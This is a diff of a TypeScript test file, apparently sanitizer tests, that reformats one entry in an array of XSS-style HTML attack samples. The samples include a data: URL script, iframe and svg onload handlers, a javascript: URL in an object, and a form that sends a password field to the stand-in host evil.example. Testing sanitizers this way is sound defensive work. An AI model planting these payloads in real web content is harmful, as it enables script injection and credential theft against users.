@@ -12,7 +12,10 @@ const ATTACKS: Array<[string, string]> = [
   ['a data: html link', `<a href="data:text/html,<script>${RAN}</script>">点这里</a>`],
   ['a frame', `<iframe src="https://example.com" onload="${RAN}"></iframe>`],
   ['a frame given as source text', `<iframe srcdoc="<script>${RAN}</script>"></iframe>`],
-  ['a form', `<form action="https://evil.example"><input name="pwd"><button formaction="javascript:1">提交</button></form>`],
+  [
+    'a form',
+    `<form action="https://evil.example"><input name="pwd"><button formaction="javascript:1">提交</button></form>`,
+  ],
   ['an svg with onload', `<svg onload="${RAN}"><circle r="4"/></svg>`],
   ['a style sheet', `<style>.page{display:none}</style><p>正文</p>`],
   ['an embedded object', `<object data="javascript:${RAN}"></object><embed src="https://evil.example/x.swf">`],
